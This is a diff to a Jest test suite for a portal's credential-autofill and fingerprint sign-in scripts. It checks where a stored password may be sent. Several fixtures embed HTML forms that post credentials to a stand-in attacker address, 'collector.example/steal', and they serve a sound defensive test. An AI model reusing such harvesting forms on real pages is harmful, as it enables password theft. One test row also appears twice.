@@ -1,10 +1,16 @@
-import { passwordHostsOf } from '../../src/config/portal_hosts';
+import { DEFAULT_PORTAL_PROFILE } from '../../src/config/portal_profile';
 import { DEMO_PORTAL_SETTINGS } from '../../src/config/portal_settings';
 import { credentialFillScript } from '../../src/page_scripts/credential_fill';
 import { fingerprintButtonScript } from '../../src/page_scripts/fingerprint_button';
 import { fingerprintRemoveScript } from '../../src/page_scripts/fingerprint_remove';
-import { loginFormFunctions } from '../../src/page_scripts/login_form';
-import { DEMO_ADDRESSES, PORTED_ADDRESSES, PORTED_PORTAL } from '../fakes/password_addresses';
+import { loginFormFunctions, loginFormRulesOf } from '../../src/page_scripts/login_form';
+import {
+  DEMO_ADDRESSES,
+  PORTED_ADDRESSES,
+  PORTED_PORTAL,
+  SIGN_IN_HOST_ADDRESSES,
+  SIGN_IN_HOST_PORTAL,
+} from '../fakes/password_addresses';
 import { fixture, PORTAL_ORIGIN, runScript, type PortalPage, portalPagesPerTest } from './harness';
 
 jest.setTimeout(60_000);
@@ -17,7 +23,7 @@ const IMAGE =
   'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';
 const button = fingerprintButtonScript(IMAGE);
 const fill = (username: string, password: string) =>
-  credentialFillScript(username, password, passwordHostsOf(DEMO_PORTAL_SETTINGS));
+  credentialFillScript(username, password, loginFormRulesOf(DEMO_PORTAL_SETTINGS, DEFAULT_PORTAL_PROFILE));
 
 async function openLogin(html = fixture('login.html'), path = '/Account/Login'): Promise<PortalPage> {
   portal = await openPage(html, { path });
@@ -200,7 +206,7 @@ describe('fingerprint button script', () => {
     'no sign-in button at first, then %s: the button comes with the next added or removed element',
     async (_name, change, addsElement) => {
       const p = await openLogin(
-        '<!doctype html><title>Login</title><form id="f"><input type="password"><button id="plain">Sign in</button></form>',
+        '<!doctype html><title>Login</title><form id="f"><input type="password"><button id="plain" type="button">Sign in</button></form>',
       );
       await runScript(p.page, button);
       const look = (action: string) =>
@@ -480,6 +486,12 @@ describe("credential fill on a page with someone else's form", () => {
       `<form action="https://collector.example/steal" method="post">${FIELDS}<button type="submit">Send</button></form>` +
         `<form action="/Account/Login" method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
     ],
+    // The fingerprint button sits by that sign-in button: the form it would send is not the login form.
+    [
+      "another site's sign-in button first in the page, the portal's form after it",
+      `<form action="https://collector.example/steal"><button type="submit" class="btn-primary">Win</button></form>` +
+        `<form action="/Account/Login" method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
+    ],
   ])('%s: nothing is filled and nothing is sent', async (_what, body) => {
     const c = await openContactPage(body);
     await c.fillAndWait();
@@ -499,12 +511,6 @@ describe("credential fill on a page with someone else's form", () => {
       'no action: the page itself',
       `<form method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
       'POST /Help/Contact u=parent01&p=st0red',
-    ],
-    [
-      "the portal's form, with another site's sign-in button first in the page",
-      `<form action="https://collector.example/steal"><button type="submit" class="btn-primary">Win</button></form>` +
-        `<form action="/Account/Login" method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
-      'POST /Account/Login u=parent01&p=st0red',
     ],
   ])("%s: the portal's own form is filled and sent to the portal alone", async (_what, body, sent) => {
     const c = await openContactPage(body);
@@ -545,10 +551,12 @@ describe('where the fill lets the password go', () => {
   it.each([
     ['the demo portal', DEMO_PORTAL_SETTINGS, DEMO_ADDRESSES],
     ['a portal on port 8443', PORTED_PORTAL, PORTED_ADDRESSES],
+    ['a portal with a sign-in host of its own', SIGN_IN_HOST_PORTAL, SIGN_IN_HOST_ADDRESSES],
+    ['a portal with a sign-in host of its own', SIGN_IN_HOST_PORTAL, SIGN_IN_HOST_ADDRESSES],
   ])('%s', async (_portal, settings, table) => {
     const p = await openPage('<!doctype html><title>Login</title>', { path: '/Account/Login' });
     const seen = await p.page.evaluate(
-      `(function () { ${loginFormFunctions(passwordHostsOf(settings))};
+      `(function () { ${loginFormFunctions(loginFormRulesOf(settings, DEFAULT_PORTAL_PROFILE))};
         return ${JSON.stringify(table.map((row) => row[1]))}.map(mayReceivePassword); })()`,
     );
     expect(seen).toEqual(table.map((row) => row[3]));
